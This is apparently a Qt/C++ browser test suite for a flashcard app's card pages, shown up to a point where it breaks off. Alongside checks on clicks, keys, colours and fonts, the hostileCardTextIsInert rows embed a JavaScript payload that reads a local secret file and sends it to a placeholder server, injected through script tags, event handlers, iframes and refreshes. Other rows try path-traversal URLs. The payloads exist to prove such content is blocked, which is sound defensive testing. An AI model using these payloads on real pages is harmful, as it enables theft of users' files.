// Card pages in a real browser: the multiple-choice page answering clicks, its continue
// links caught before they navigate, the page font, and the quiz screen driven by keys
// that the browser receives.
#include "content/generated_files.h"
#include "pages/page_scheme.h"
#include "quiz/choice_icons.h"
#include "quiz/multiple_choice.h"
#include "quiz/quiz_page.h"
#include "quiz/quiz_web_page.h"
#include "quiz/quiz_window.h"
#include "quiz_fixture.h"
#include "web_view_test_main.h"
#include "shell/app_style.h"

#include <QDeadlineTimer>
#include <QDir>
#include <QTcpServer>
#include <QTcpSocket>
#include <QApplication>
#include <QLabel>
#include <QMessageBox>
#include <QSignalSpy>
#include <QToolButton>
#include <QWebEngineView>

#include "page_script.h"

using namespace wn;
using namespace wn::test;

namespace {

// Timeout in milliseconds, 20 seconds, shared by every page load, signal wait and QTRY check
// below, so a slow browser start fails a test only after this long.
constexpr int kWait = 20000;

// Holds one web view with its QuizWebPage and the Temp folder the pages are served from; each test
// builds its own, so no page state carries between tests or data rows.
struct Browser
{
    explicit Browser(QString tempFolder) : temp(std::move(tempFolder))
    {
        // Applied before the page is attached to the view and before anything is loaded, so the
        // first load already runs under it.
        SecurePage(page, true, temp);
        view.setPage(page);
        view.resize(900, 700);
        view.show();
    }
    // Shown as the quiz window shows a card page: served, with the page's own scripts only.
    bool load(const BuiltPage& built)
    {
        // Every card page goes to this one file name, so each load overwrites the previous card
        // page in the Temp folder.
        const QString path = temp + QStringLiteral("/Wingnote-CurrQ.htm");
        if (!SendQAToDisplay(built, path))
            return false;
        // Returns false if the page could not be written, otherwise whatever loadUrl reports for
        // its served address.
        return loadUrl(PageUrl(path, temp));
    }
    bool loadUrl(const QUrl& url)
    {
        // The spy exists before load() is called, so a loadFinished that fires quickly is still
        // recorded.
        QSignalSpy loaded(page, &QWebEnginePage::loadFinished);
        page->load(url);
        // True only if loadFinished arrived within kWait and its first argument, the ok flag of
        // that first emission, is true; a timeout or a failed load both give false.
        return loaded.wait(kWait) && loaded.first().first().toBool();
    }
    // Runs the page's choice-state script and turns the script's result into a ChoiceState.
    ChoiceState choiceState() { return ChoiceStateFromScriptResult(RunJs(*page, ChoiceStateScript())); }
    QString js(const QString& script) { return RunJs(*page, script).toString(); }

    QString temp; // the run's Temp folder, which the pages are served from
    QWebEngineView view;
    // Created with the view as its Qt parent, so the view deletes it; view is declared above this
    // member, so it already exists when this initializer takes its address.
    QuizWebPage* page = new QuizWebPage(&view);
};

// A local web server that only counts who calls: a card page must never reach it.
class CallCounter
{
public:
    // Listens on the loopback address at whatever port the system picks; url() reads that port
    // back, so rows never clash over a fixed port.
    CallCounter()
    {
        server_.listen(QHostAddress::LocalHost);
        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
            // Drains every waiting connection on each newConnection signal, so two requests
            // arriving together still add two to calls.
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                ++calls;
                // Sends a minimal HTTP/1.0 page whose title would show up if a card page ever
                // displayed it, then closes the connection.
                socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<title>pwned</title>");
                socket->disconnectFromHost();
            }
        });
    }
    // Ends with a slash, so data rows can append a path such as "leak?" or "frame" directly after
    // it.
    QString url() const { return QStringLiteral("http://127.0.0.1:%1/").arg(server_.serverPort()); }
    int calls = 0;

private:
    QTcpServer server_;
};

// A card shown as a flashcard with its answer: the texts go into the page as the publisher
// wrote them.
BuiltPage CardPage(const QString& temp, const QString& question, const QString& answer)
{
    // No Scheme or FontOffset is set here, unlike ChoicePage, so the page uses PageContext's
    // defaults; darkPageColours compares it against the light colours.
    PageContext context;
    context.FeedbackFooter = FeedbackFooter(FeedbackContext{});
    context.FlagPicturePath = FlagOnBlueFilename(temp);
    context.TempFolder = temp;
    context.Year = 2026;
    return QuizBG(question, answer, false, context);
}

// Builds the page for a card whose text comes from ChoiceText; the answer stays empty because the
// right letter travels inside cardText.
BuiltPage ChoicePage(const QString& temp, const QString& cardText, int fontOffset = 0,
                     ColorScheme scheme = ColorScheme::Light)
{
    PageContext context;
    context.Scheme = scheme;
    context.FontOffset = fontOffset;
    // With 2 right and 1 wrong so far, a right click shows "3 correct, 1 incorrect" and a wrong
    // one "2 correct, 2 incorrect", as the choiceClick rows expect.
    context.CorrectCount = 2;
    context.IncorrectCount = 1;
    context.FeedbackFooter = FeedbackFooter(FeedbackContext{});
    context.FlagPicturePath = FlagOnBlueFilename(temp);
    context.TempFolder = temp;
    return QuizBG(cardText, QString(), false, context);
}

} // namespace

// Each test builds its pages or quiz window in the scratch Temp folder set up once in
// initTestCase, then checks what the real browser shows or sends back.
class QuizBrowserTest : public QObject
{
    Q_OBJECT
    AppContext context_; // the test's run
    // Every Browser and page builder is given this folder, so pages, icons and the flag picture
    // all lie side by side.
    QString temp() const { return context_.folders.tempFolder; }

private slots:
    // Runs once before all tests: the choice icons and the flag picture must already be on disk,
    // because every page built later refers to them.
    void initTestCase()
    {
        UseScratchFolders(context_.folders);
        QVERIFY(WriteMultipleChoiceIcons(temp()));
        QVERIFY(WriteFlagPicture(FlagOnBlueFilename(temp())));
    }

    // Each row gives the clicked row number, the resulting state, the result line's text and the
    // file names of the three row icons.
    void choiceClick_data()
    {
        QTest::addColumn<int>("row");
        QTest::addColumn<int>("state");
        QTest::addColumn<QString>("line");
        QTest::addColumn<QStringList>("pictures");
        // Row 2 is choice B, the right one: its icon turns to greenplus.png and the other two stay
        // grey.png.
        QTest::newRow("right") << 2 << int(ChoiceState::Correct)
                               << "Correct! Click here to continue (3 correct, 1 incorrect)"
                               << QStringList{"grey.png", "greenplus.png", "grey.png"};
        // Row 3 is wrong: it turns red.png, the right row 2 turns green.png so the answer is still
        // shown, and row 1 stays grey.png.
        QTest::newRow("wrong") << 3 << int(ChoiceState::Incorrect)
                               << "Incorrect. Click here to continue (2 correct, 2 incorrect)"
                               << QStringList{"grey.png", "green.png", "red.png"};
    }

    void choiceClick()
    {
        QFETCH(int, row);
        QFETCH(int, state);
        QFETCH(QString, line);
        QFETCH(QStringList, pictures);
        Browser browser(temp());
        QVERIFY(browser.load(ChoicePage(temp(), ChoiceText(QStringLiteral("Vne is marked by?"),
                                                   {QStringLiteral("a green arc"), QStringLiteral("a red line"),
                                                    QStringLiteral("a white arc")},
                                                   QStringLiteral("B")))));
        // Before any click the page reports no answer.
        QCOMPARE(browser.choiceState(), ChoiceState::Unanswered);
        // Choice rows carry the ids '1', '2', '3' in order, so the data row number is the element
        // id.
        browser.js(QStringLiteral("document.getElementById('%1').click()").arg(row));
        QCOMPARE(int(browser.choiceState()), state);
        // A right answer fills the element with id writeanswer, a wrong one the element with id
        // wronganswer; simplified() below collapses the spaces and line breaks innerText keeps.
        const QString id = state == int(ChoiceState::Correct) ? QStringLiteral("writeanswer") : QStringLiteral("wronganswer");
        QCOMPARE(browser.js(QStringLiteral("document.getElementById('%1').innerText").arg(id)).simplified(), line);
        // Collects the file name after the last slash of img1 to img3's src, joined with commas,
        // e.g. "grey.png,greenplus.png,grey.png".
        const QString pictureScript = QStringLiteral(
            "[1,2,3].map(function(n){var s=document.getElementById('img'+n).src;return s.substring(s.lastIndexOf('/')+1);})"
            ".join(',')");
        QCOMPARE(browser.js(pictureScript), pictures.join(QLatin1Char(',')));
        // Only the first click counts.
        browser.js(QStringLiteral("document.getElementById('1').click()"));
        // After the second click, on row 1, state and icons must match the first answer exactly.
        QCOMPARE(int(browser.choiceState()), state);
        QCOMPARE(browser.js(pictureScript), pictures.join(QLatin1Char(',')));
        // The icons are real pictures the page could load.
        QCOMPARE(browser.js(QStringLiteral("String(document.getElementById('img2').naturalWidth)")), QStringLiteral("19"));
    }

    // A number or a letter puts the focus on a choice, visibly; Enter answers it and puts the
    // focus on the continue link, which Enter then follows.
    void choiceByKeys_data()
    {
        QTest::addColumn<int>("key");
        QTest::addColumn<int>("state");
        QTest::newRow("2 is right") << int(Qt::Key_2) << int(ChoiceState::Correct);
        QTest::newRow("B is right") << int(Qt::Key_B) << int(ChoiceState::Correct);
        QTest::newRow("c is wrong") << int(Qt::Key_C) << int(ChoiceState::Incorrect);
        QTest::newRow("1 is wrong") << int(Qt::Key_1) << int(ChoiceState::Incorrect);
    }
    // Key events go to the view's focus proxy, the widget inside QWebEngineView that actually
    // receives input, so the page sees them as it would from a user.
    void choiceByKeys()
    {
        QFETCH(int, key);
        QFETCH(int, state);
        Browser browser(temp());
        QVERIFY(browser.load(ChoicePage(temp(), ChoiceText(QStringLiteral("Vne is marked by?"),
                                                   {QStringLiteral("a green arc"), QStringLiteral("a red line"),
                                                    QStringLiteral("a white arc")},
                                                   QStringLiteral("B")))));
        // The view needs focus before its focus proxy is read and before keys are sent; keys reach
        // the page only through that proxy.
        browser.view.setFocus();
        QWidget* keys = browser.view.focusProxy();
        QVERIFY(keys);
        // Maps the key to the row it should focus: B or 2 to row 2, C to row 3, anything else
        // (here 1) to row 1.
        const QString row = QString::number(key == Qt::Key_B || key == Qt::Key_2 ? 2 : key == Qt::Key_C ? 3 : 1);
        QTest::keyClick(keys, Qt::Key(key), key >= Qt::Key_A ? Qt::NoModifier : Qt::NoModifier);
        // Key handling in the page is asynchronous, so the check retries until the focused
        // element's id matches or kWait runs out.
        QTRY_COMPARE_WITH_TIMEOUT(browser.js(QStringLiteral("document.activeElement.id")), row, kWait);
        // The focus shows: a ring around the row.
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.activeElement).outlineStyle")), QStringLiteral("solid"));
        QCOMPARE(browser.choiceState(), ChoiceState::Unanswered);
        QTest::keyClick(keys, Qt::Key_Return);
        // Return on the focused row answers it; the answer is checked only after the state
        // changes.
        QTRY_COMPARE_WITH_TIMEOUT(int(browser.choiceState()), state, kWait);
        QCOMPARE(browser.js(QStringLiteral("document.activeElement.textContent")), QStringLiteral("Click here to continue"));
        // The spy is set before the second Return, so the signal from following the continue link
        // is caught.
        QSignalSpy goOn(browser.page, &QuizWebPage::continueRequested);
        QTest::keyClick(keys, Qt::Key_Return);
        QVERIFY(goOn.wait(kWait));
    }

    // The dark scheme recolours the card, the choices and the instruction band.
    void darkPageColours()
    {
        // Builds a two-choice page in the dark scheme with font offset 0.
        Browser browser(temp());
        QVERIFY(browser.load(ChoicePage(temp(), ChoiceText(QStringLiteral("Which?"), {QStringLiteral("x"), QStringLiteral("y")},
                                                   QStringLiteral("B")),
                                        0, ColorScheme::Dark)));
        // The expected colours come from the same PageColoursFor table the program uses, so the
        // test follows the table rather than fixed values.
        const PageColours dark = PageColoursFor(ColorScheme::Dark);
        // getComputedStyle reports colours as "rgb(r, g, b)" with a comma and a space, so QColor
        // values are written the same way before comparing.
        auto rgb = [](const QColor& c) { return QStringLiteral("rgb(%1, %2, %3)").arg(c.red()).arg(c.green()).arg(c.blue()); };
        // The card cell is found by its bgcolor attribute, which still reads #FFFFFF in the dark
        // page, while its computed background is the dark card colour.
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('td[bgcolor=\"#FFFFFF\"]')).backgroundColor")),
                 rgb(dark.cardBackground));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('td[bgcolor=\"#FFFFFF\"]')).color")),
                 rgb(dark.cardText));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.body).backgroundColor")), rgb(dark.pageBackground));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.getElementById('1')).backgroundColor")),
                 rgb(dark.cardBackground));
        // The second load reuses the same view, now with a plain card page built without a scheme,
        // compared below with the light colours.
        QVERIFY(browser.load(CardPage(temp(), QStringLiteral("Q"), QString())));
        // The light page: the instruction line stands on its own band.
        const PageColours light = PageColoursFor(ColorScheme::Light);
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('body>center')).backgroundColor")),
                 rgb(light.hintBackground));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('body>center')).color")),
                 rgb(light.hintText));
        QCOMPARE(browser.js(QStringLiteral("document.querySelector('body>center').innerText")),
                 QStringLiteral("Press SPACE to see the answer."));
    }

    // Quotes, line breaks, markup, non-Latin text and backslashes in a choice card must arrive as
    // written and not break the page's own scripts.
    void awkwardTextsReachThePageIntact()
    {
        Browser browser(temp());
        // Choices one to five in order; the fourth is the right one, matching answer letter D.
        const QStringList choices{QStringLiteral("It's \"Vne\""), QStringLiteral("line one\r\nline two"),
                                  QStringLiteral("</script><b>bold</b>"), QStringLiteral("Überziehwarnung 日本 ✈"),
                                  QStringLiteral("C:\\temp\\'x'")};
        QVERIFY(browser.load(
            ChoicePage(temp(), ChoiceText(QStringLiteral("Which \"one\" isn't </script> broken?"), choices,
                                          QStringLiteral("D")))));
        // The "</script>" in the question is parsed as an end tag and shows no text, and
        // simplified() turns the two spaces left around it into one.
        QCOMPARE(browser.js(QStringLiteral("document.getElementById('question_id').innerText")).simplified(),
                 QStringLiteral("Which \"one\" isn't broken?"));
        // What innerText shows: the CR LF pair becomes a single line break and the <b> markup only
        // its text "bold".
        const QStringList shown{QStringLiteral("It's \"Vne\""), QStringLiteral("line one\nline two"), QStringLiteral("bold"),
                                QStringLiteral("Überziehwarnung 日本 ✈"), QStringLiteral("C:\\temp\\'x'")};
        for (int i = 0; i < shown.size(); ++i)
            QCOMPARE(browser.js(QStringLiteral("document.getElementById('%1').innerText").arg(i + 1)).trimmed(), shown.at(i));
        // Clicking row 4 must score as right, showing the answer key D still matches the fourth
        // choice after the awkward texts.
        browser.js(QStringLiteral("document.getElementById('4').click()"));
        QCOMPARE(browser.choiceState(), ChoiceState::Correct);
    }

    // A continue link's click must raise continueRequested on the page while the page stays where
    // it is.
    void continueLinksAreCaughtBeforeNavigating()
    {
        Browser browser(temp());
        QVERIFY(browser.load(ChoicePage(temp(), 
            ChoiceText(QStringLiteral("Q"), {QStringLiteral("a"), QStringLiteral("b")}, QStringLiteral("A")))));
        // Remembered before the click so the check at the end proves no navigation happened.
        const QUrl url = browser.page->url();
        browser.js(QStringLiteral("document.getElementById('2').click()"));
        // Set up after the answer click, so only the link's request is counted and the count must
        // be exactly one.
        QSignalSpy continued(browser.page, &QuizWebPage::continueRequested);
        // Row 2 with answer A was wrong, so the link lies inside #wronganswer.
        browser.js(QStringLiteral("document.querySelector('#wronganswer a').click()"));
        QTRY_COMPARE_WITH_TIMEOUT(continued.count(), 1, kWait);
        // Same URL and still an answered wrong state: the link's navigation was stopped and the
        // page was not reloaded.
        QCOMPARE(browser.page->url(), url);
        QCOMPARE(browser.choiceState(), ChoiceState::Incorrect);
    }

    void pageFontFollowsTheFontButtons_data()
    {
        QTest::addColumn<QString>("card");
        QTest::addColumn<QString>("element");
        QTest::addColumn<QString>("size");
        // A two-choice card whose right answer is A, used by both choice rows.
        const QString choice = ChoiceText(QStringLiteral("Q"), {QStringLiteral("a"), QStringLiteral("b")}, QStringLiteral("A"));
        // Offset 5: the page font is 15 points (20 pixels), choice rows 80 % of it.
        QTest::newRow("card text") << "Q" << "td[bgcolor=\"#FFFFFF\"]" << "20px";
        // The choice text cell is the td right after another td in a row of class q; 80 % of 20px
        // gives 16px.
        QTest::newRow("choice rows") << choice << "tr.q td + td" << "16px";
        QTest::newRow("choice result line") << choice << "#writeanswer" << "20px";
    }

    // Each row loads its card at font offset 5 and checks one element's computed size; 15 points
    // at 96 pixels per inch are 20 pixels.
    void pageFontFollowsTheFontButtons()
    {
        QFETCH(QString, card);
        QFETCH(QString, element);
        QFETCH(QString, size);
        Browser browser(temp());
        QVERIFY(browser.load(ChoicePage(temp(), card, 5)));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.querySelector('%1')).fontSize").arg(element)), size);
    }

    // Card text is untrusted: whatever it holds, no script of its own runs, no local file is
    // read and nothing on the network is reached. {SERVER} is a local server counting calls,
    // {SECRET} a file of the user's; a script that ran would change the title or set
    // window.pwned.
    void hostileCardTextIsInert_data()
    {
        // The question and answer text go into a plain card page after their placeholders are
        // filled in.
        QTest::addColumn<QString>("question");
        QTest::addColumn<QString>("answer");
        // Empty for rows where loading the page alone must not do anything.
        QTest::addColumn<QString>("action"); // run by the program after the load, as a click would
        // Marks of a run that worked: window.pwned set, the title changed, the local file read
        // into the title and sent to the server, and a synchronous XMLHttpRequest to the server.
        const QString steal = QStringLiteral(
            "window.pwned=1;document.title='pwned';"
            "fetch('{SECRET}').then(function(r){return r.text();}).then(function(t){document.title=t;"
            "fetch('{SERVER}leak?'+encodeURIComponent(t));});"
            "var x=new XMLHttpRequest();x.open('GET','{SERVER}xhr',false);x.send();");
        // Each row puts the same script into a different place that a browser would run or load,
        // from script elements to event handlers, frames, links, refreshes, styles and forms.
        QTest::newRow("inline script") << "Q" << "<script>" + steal + "</script>A" << "";
        QTest::newRow("script in the question") << "<script>" + steal + "</script>Q" << "A" << "";
        QTest::newRow("img onerror") << "Q" << "<img src=\"nothing.png\" onerror=\"" + steal + "\">A" << "";
        QTest::newRow("body onload") << "Q" << "<body onload=\"" + steal + "\">A" << "";
        QTest::newRow("svg onload") << "Q" << "<svg onload=\"" + steal + "\"></svg>A" << "";
        // Even without the stealing script, a frame that loaded the file would set window.pwned
        // through its onload.
        QTest::newRow("iframe of a local file")
            << "Q" << "<iframe id=\"f\" src=\"{SECRET}\" onload=\"window.pwned=1\"></iframe>A" << "";
        QTest::newRow("iframe of the server") << "Q" << "<iframe src=\"{SERVER}frame\"></iframe>A" << "";
        QTest::newRow("iframe srcdoc") << "Q" << "<iframe srcdoc=\"<script>parent.document.title='pwned'</script>\"></iframe>A"
                                       << "";
        // A javascript: link only runs when clicked, so the row clicks it after the load.
        QTest::newRow("javascript: link")
            << "Q" << "<a id=\"go\" href=\"javascript:window.pwned=1;document.title='pwned'\">go</a>"
            << "document.getElementById('go').click()";
        QTest::newRow("link to a local file") << "Q" << "<a id=\"go\" href=\"{SECRET}\">go</a>"
                                               << "document.getElementById('go').click()";
        QTest::newRow("meta refresh to the server")
            << "Q" << "<meta http-equiv=\"refresh\" content=\"0;url={SERVER}refresh\">A" << "";
        QTest::newRow("meta refresh to a local file")
            << "Q" << "<meta http-equiv=\"refresh\" content=\"0;url={SECRET}\">A" << "";
        QTest::newRow("object and embed")
            << "Q" << "<object data=\"{SERVER}object\"></object><embed src=\"{SECRET}\">A" << "";
        QTest::newRow("stylesheets from file and server")
            << "Q"
            << "<link rel=\"stylesheet\" href=\"{SECRET}\"><link rel=\"stylesheet\" href=\"{SERVER}css\">"
               "<style>@import url({SERVER}import); body{background:url({SERVER}bg)}</style>A"
            << "";
        QTest::newRow("remote picture") << "Q" << "<img src=\"{SERVER}img\">A" << "";
        // The base element points relative addresses at the server, and the form is submitted by
        // the action, so either one would reach the server.
        QTest::newRow("base address and form")
            << "Q"
            << "<base href=\"{SERVER}\"><form id=\"f\" action=\"{SERVER}form\"><input name=\"a\"></form>A"
            << "document.getElementById('f').submit()";
        // The hostile text goes into the choices of a multiple-choice card, where the page's own
        // scripts process it.
        QTest::newRow("script in a multiple-choice choice")
            << ChoiceText(QStringLiteral("Which?"),
                          {QStringLiteral("<script>") + steal + QStringLiteral("</script>one"),
                           QStringLiteral("<img src=\"x.png\" onerror=\"") + steal + QStringLiteral("\">two")},
                          QStringLiteral("A"))
            << "" << "";
        // Both script elements carry nonce attributes with no value, which must not let either one
        // run.
        QTest::newRow("guessing at the nonce")
            << "Q" << "<script nonce=\"\">" + steal + "</script><script nonce>" + steal + "</script>A" << "";
    }

    // Each row loads the hostile card, runs its action if any, waits, then checks the server, the
    // URL, the title, window.pwned and the HTML, and finally that the page still works.
    void hostileCardTextIsInert()
    {
        QFETCH(QString, question);
        QFETCH(QString, answer);
        QFETCH(QString, action);
        // A fresh counting server for every row, so calls always starts at zero.
        CallCounter server;
        // The file lies in the scratch root, outside the Temp folder the pages are served from.
        const QString secret = QDir(ScratchRoot()).filePath(QStringLiteral("secret.txt"));
        {
            // Scoped so the QFile is closed and its bytes written before any page could try to
            // read them.
            QFile file(secret);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write("TOPSECRET");
        }
        const auto fill = [&](QString text) {
            return text.replace(QStringLiteral("{SERVER}"), server.url())
                .replace(QStringLiteral("{SECRET}"), QUrl::fromLocalFile(secret).toString());
        };
        Browser browser(temp());
        // The answer slot can hold a full choice card text too, as in the multiple-choice row,
        // where it is the question.
        QVERIFY(browser.load(CardPage(temp(), fill(question), fill(answer))));
        const QUrl shown = browser.page->url();
        // The page must be served under the wingnote scheme rather than as a local file.
        QCOMPARE(shown.scheme(), QStringLiteral("wingnote"));
        // Run from the program after the load, as a click would be.
        if (!action.isEmpty())
            browser.js(action);
        // Long enough for a refresh, a fetch or a frame to have gone out.
        QTest::qWait(1500);
        // No request of any kind reached the local server.
        QCOMPARE(server.calls, 0);
        QCOMPARE(browser.page->url(), shown);
        // The title is the one the program's page sets, so no script changed it and no file
        // content replaced it.
        QCOMPARE(browser.page->title(), QStringLiteral("Copyright (C) 2026 Wingnote"));
        QCOMPARE(browser.js(QStringLiteral("String(window.pwned)")), QStringLiteral("undefined"));
        // The file's content must not appear anywhere in the page, not even inside a frame or an
        // object.
        QVERIFY(!browser.js(QStringLiteral("document.documentElement.outerHTML")).contains(QStringLiteral("TOPSECRET")));
        // The page itself still works: a choice page still scores an answer.
        if (browser.choiceState() == ChoiceState::Unanswered) {
            browser.js(QStringLiteral("document.getElementById('1').click()"));
            QCOMPARE(browser.choiceState(), ChoiceState::Correct);
        } else {
            QVERIFY(browser.js(QStringLiteral("document.body.innerText")).contains(QStringLiteral("Press SPACE")));
        }
        // Checked again because clicking the choice could itself have set off a request.
        QCOMPARE(server.calls, 0);
    }

    // Formatting and a picture given by the card's publisher stay in effect, while the page
    // background still comes from the program.
    void publisherFormattingAndPicturesStay()
    {
        // The name has a leading number and a space, so the served address must encode the file
        // name correctly.
        QFile picture(temp() + QStringLiteral("/12_gear map.png"));
        QVERIFY(picture.open(QIODevice::WriteOnly));
        // A 7 by 5 green picture; its width of 7 is what the page must report once it has loaded.
        QImage image(7, 5, QImage::Format_RGB32);
        image.fill(Qt::green);
        QVERIFY(image.save(&picture, "PNG"));
        picture.close();
        Browser browser(temp());
        // The question carries an inline style, the answer its own style element and a picture
        // addressed through PageUrlForPath.
        QVERIFY(browser.load(
            CardPage(temp(), QStringLiteral("<b id=\"b\" style=\"color:#ff0000\">Bold red</b>"),
                     QStringLiteral(
                         "<style>.x{text-decoration:underline}</style><span id=\"s\" class=\"x\">u</span>") +
                         QStringLiteral("<img id=\"p\" src=\"%1\">")
                             .arg(PageUrlForPath(picture.fileName(), temp())))));
        // The publisher's inline red stays: getComputedStyle reports rgb(255, 0, 0).
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.getElementById('b')).color")),
                 QStringLiteral("rgb(255, 0, 0)"));
        QCOMPARE(browser.js(QStringLiteral("getComputedStyle(document.getElementById('s')).textDecorationLine")),
                 QStringLiteral("underline"));
        // The picture loads asynchronously, so the check retries until naturalWidth reads 7, which
        // only a decoded picture reports.
        QTRY_COMPARE_WITH_TIMEOUT(browser.js(QStringLiteral("String(document.getElementById('p').naturalWidth)")),
                                  QStringLiteral("7"), kWait);
        // The page background comes from the program too.
        QVERIFY(browser.js(QStringLiteral("getComputedStyle(document.body).backgroundImage")).contains("wingnote://pages/"));
    }

    // Only plain names of files lying in the temporary folder are served.
    void servesOnlyTheTemporaryFolder_data()
    {
        // Each row gives a wingnote address and whether loading it must succeed.
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("served");
        QTest::newRow("a page there") << "wingnote://pages/Wingnote-Plain.htm" << true;
        // Percent-encoded slashes and backslashes must not leave the folder either.
        QTest::newRow("encoded climb out") << "wingnote://pages/..%2Fsecret.txt" << false;
        QTest::newRow("climb out") << "wingnote://pages/../../secret.txt" << false;
        QTest::newRow("backslash") << "wingnote://pages/..%5Csecret.txt" << false;
        // link.htm is a link created below that points at the secret file outside the folder.
        QTest::newRow("link to a file elsewhere") << "wingnote://pages/link.htm" << false;
        QTest::newRow("sub-folder") << "wingnote://pages/sub/inner.htm" << false;
        QTest::newRow("other host") << "wingnote://files/Wingnote-Plain.htm" << false;
        QTest::newRow("missing") << "wingnote://pages/none.htm" << false;
    }

    // Files are laid out so every refused row has something real that it could otherwise have
    // served.
    void servesOnlyTheTemporaryFolder()
    {
        QFETCH(QString, url);
        QFETCH(bool, served);
        const QString temp = context_.folders.tempFolder;
        const auto write = [](const QString& path, const QByteArray& bytes) {
            QFile file(path);
            return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
        };
        // The one file each rejected row could be mistaken for; only "a page there" loads it.
        QVERIFY(write(temp + QStringLiteral("/Wingnote-Plain.htm"), "<title>plain</title>ok"));
        // Lies in the scratch root, one level above the Temp folder, reachable only by climbing
        // out.
        QVERIFY(write(ScratchRoot() + QStringLiteral("/secret.txt"), "<title>TOPSECRET</title>"));
        QDir().mkpath(temp + QStringLiteral("/sub"));
        QVERIFY(write(temp + QStringLiteral("/sub/inner.htm"), "<title>TOPSECRET</title>"));
        // Removed first because a second run would find the link already there, and QFile::link
        // does not replace an existing file.
        QFile::remove(temp + QStringLiteral("/link.htm"));
        // The link sits in the Temp folder but its target lies outside it.
        QVERIFY(QFile::link(ScratchRoot() + QStringLiteral("/secret.txt"), temp + QStringLiteral("/link.htm")));
        Browser browser(temp);
        // loadUrl returns false on a refused, missing or failed load, so the result must equal
        // served.
        QCOMPARE(browser.loadUrl(QUrl(url)), served);
        QVERIFY(!browser.page->title().contains(QStringLiteral("TOPSECRET")));
        // The title is "plain" exactly when the row was served.
        QCOMPARE(browser.page->title() == QStringLiteral("plain"), served);
    }

    // A page keeps the rendering mode its doctype asks for, and the policy still comes before
    // anything that could load or run: the script in each page must not run.
    void servedPagesKeepTheirDoctype_data()
    {
        // lead is what comes before the title; mode is the document.compatMode the page must end
        // up in.
        QTest::addColumn<QByteArray>("lead");
        QTest::addColumn<QString>("mode");
        QTest::newRow("doctype") << QByteArray("<!DOCTYPE html>") << "CSS1Compat";
        QTest::newRow("blanks, doctype") << QByteArray("\r\n \t<!doctype html>") << "CSS1Compat";
        QTest::newRow("byte-order mark, doctype")
            << QByteArray("\xEF\xBB\xBF<!DOCTYPE html>") << "CSS1Compat";
        QTest::newRow("HTML 4.01 strict") << QByteArray("<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" "
                                                        "\"http://www.w3.org/TR/html4/strict.dtd\">")
                                          << "CSS1Compat";
        // Without a doctype the page renders in quirks mode, which compatMode reports as
        // BackCompat.
        QTest::newRow("no doctype") << QByteArray() << "BackCompat";
        QTest::newRow("comment before the doctype")
            << QByteArray("<!-- x --><!DOCTYPE html>") << "BackCompat";
        // A vertical tab counts as text, not as blank space, so the doctype after it no longer
        // sets standards mode.
        QTest::newRow("text before the doctype") << QByteArray("\v<!DOCTYPE html>") << "BackCompat";
        QTest::newRow("markup in the doctype")
            << QByteArray("<!DOCTYPE html <script>document.title='pwned'</script>>") << "BackCompat";
    }

    // Writes the lead, a title and a script that would overwrite the title, then loads the file
    // through its served address.
    void servedPagesKeepTheirDoctype()
    {
        QFETCH(QByteArray, lead);
        QFETCH(QString, mode);
        QFile page(temp() + QStringLiteral("/Wingnote-Doctype.htm"));
        QVERIFY(page.open(QIODevice::WriteOnly));
        // If the script ran, the title would read "pwned" rather than "page".
        page.write(lead + "<title>page</title><script>document.title='pwned'</script>ok");
        page.close();
        Browser browser(temp());
        // The file is served directly, without SendQAToDisplay, so only the serving path shapes
        // it.
        QVERIFY(browser.loadUrl(PageUrl(page.fileName(), temp())));
        // CSS1Compat is standards mode and BackCompat quirks mode.
        QCOMPARE(browser.js(QStringLiteral("document.compatMode")), mode);
        QCOMPARE(browser.page->title(), QStringLiteral("page"));
        // A meta element with an http-equiv attribute must sit in the head of every served page,
        // whatever came before the title.
        QCOMPARE(
            browser.js(QStringLiteral("String(document.querySelector('head meta[http-equiv]') !== null)")),
            QStringLiteral("true"));
    }

    // Drives a whole quiz window: moving between cards, answering, flagging, continuing, Tab, font
    // size and Esc, all with keys sent to the embedded browser.
    void quizScreenTakesKeysFromTheBrowser()
    {
        WholeTestRun run;
        QString file;
        // Three cards, the second a two-choice card whose right answer is B; file receives the
        // path MakeRun wrote the run to.
        QVERIFY(MakeRun(context_, {Card{101, QStringLiteral("First?"), QStringLiteral("One.")},
                         Card{102, ChoiceText(QStringLiteral("Which?"), {QStringLiteral("x"), QStringLiteral("y")},
                                              QStringLiteral("B")),
                              QString()},
                         Card{103, QStringLiteral("Third?"), QStringLiteral("Three.")}},
                        run, &file));
        // Set before the window is built, since the window takes context_ in its constructor.
        context_.run.SessionsAvailable = false;
        QuizWindow quiz(context_, run.handOver);
        // The main menu's caption, then the group.
        QCOMPARE(quiz.windowTitle(), QStringLiteral("Wingnote Aircraft Flashcards - wingnote.example - Fixture"));
        quiz.resize(1000, 700);
        quiz.show();
        // The spy is set before startRun, so the first card's pageLoaded is not missed.
        QSignalSpy loaded(&quiz, &QuizWindow::pageLoaded);
        QVERIFY(quiz.startRun());
        QVERIFY(loaded.wait(kWait));
        // The counter label is found by its object name, so renaming it breaks this test.
        auto* counter = quiz.findChild<QLabel*>(QStringLiteral("counterLabel"));
        QVERIFY(counter);
        QCOMPARE(counter->text(), QStringLiteral("1 of 3 (cards displayed in order by subject)"));

        // Every picture button can be found by name.
        for (QToolButton* button : quiz.findChildren<QToolButton*>())
            QVERIFY2(!button->accessibleName().isEmpty(), qPrintable(button->objectName()));

        QWidget* keys = quiz.browser()->focusProxy();
        QVERIFY(keys);
        // Cleared so the next pageLoaded seen belongs to the second card.
        loaded.clear();
        QTest::keyClick(keys, Qt::Key_Right);
